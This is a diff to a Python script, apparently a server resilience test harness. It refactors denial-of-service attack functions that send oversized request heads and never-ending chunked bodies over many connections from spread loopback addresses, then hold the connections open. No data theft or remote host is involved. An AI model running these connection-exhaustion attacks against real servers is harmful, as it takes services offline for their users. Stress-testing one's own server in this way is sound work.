@@ -616,6 +616,22 @@ def plain_socket(host, port, timeout=10.0, source=None):
     return socket.create_connection((host, port), timeout=timeout, source_address=(source, 0) if source else None)
 
 
+def spread_socket(host, port, i, plain):
+    """The i-th connection of an attack spread over loopback addresses: plain TCP or TLS (HTTP/1.1)."""
+    if plain:
+        return plain_socket(host, port, timeout=15, source=spread(i))
+    return tls_socket(host, port, "http/1.1", timeout=15, source=spread(i))
+
+
+def hold_open(opened, conns, hold):
+    """Holds the opened connections for hold seconds, says how many are still open, and closes them."""
+    end = time.monotonic() + hold
+    while time.monotonic() < end:
+        time.sleep(1)
+    print(f"still-open {sum(is_open(s) for s in opened)}/{conns} after {hold:.0f} s", flush=True)
+    close_all(opened)
+
+
 def heads_attack(host, port, conns, line_bytes, hold, plain=False):
     deadline = time.monotonic() + 60
     # One buffer, one write: the server gives a head 10 s, so the heads must
@@ -627,10 +643,7 @@ def heads_attack(host, port, conns, line_bytes, hold, plain=False):
     first = min(conns, 200)
 
     def one(i):
-        if plain:
-            s = plain_socket(host, port, timeout=15, source=spread(i))
-        else:
-            s = tls_socket(host, port, "http/1.1", timeout=15, source=spread(i))
+        s = spread_socket(host, port, i, plain)
         try:
             s.sendall(payload)
             with lock:
@@ -656,11 +669,7 @@ def heads_attack(host, port, conns, line_bytes, hold, plain=False):
     cut = ", ".join(f"{k}: {v}" for k, v in sorted(answered.items(), key=str))
     print(f"sent ({len(opened)}/{conns} heads of {line_bytes} bytes sent whole in {time.monotonic() - t0:.1f} s"
           f"{'; cut short: ' + cut if cut else ''})", flush=True)
-    end = time.monotonic() + hold
-    while time.monotonic() < end:
-        time.sleep(1)
-    print(f"still-open {sum(is_open(s) for s in opened)}/{conns} after {hold:.0f} s", flush=True)
-    close_all(opened)
+    hold_open(opened, conns, hold)
 
 
 # ---- (r) chunked framing that never ends --------------------------------------------
@@ -686,10 +695,7 @@ def framing_attack(host, port, conns, kind, size, hold, plain=False):
     first = min(conns, 200)
 
     def one(i):
-        if plain:
-            s = plain_socket(host, port, timeout=15, source=spread(i))
-        else:
-            s = tls_socket(host, port, "http/1.1", timeout=15, source=spread(i))
+        s = spread_socket(host, port, i, plain)
         try:
             s.sendall(payload)
             with lock:
@@ -718,11 +724,7 @@ def framing_attack(host, port, conns, kind, size, hold, plain=False):
     got = ", ".join(f"{k}: {v}" for k, v in sorted(answered.items(), key=str))
     print(f"sent ({conns} requests with {size} bytes of {kind} in {time.monotonic() - t0:.1f} s; "
           f"held without an answer: {len(opened)}{'; answered: ' + got if got else ''})", flush=True)
-    end = time.monotonic() + hold
-    while time.monotonic() < end:
-        time.sleep(1)
-    print(f"still-open {sum(is_open(s) for s in opened)}/{conns} after {hold:.0f} s", flush=True)
-    close_all(opened)
+    hold_open(opened, conns, hold)
 
 
 # ---- (f, g) large bodies at once -----------------------------------------------------
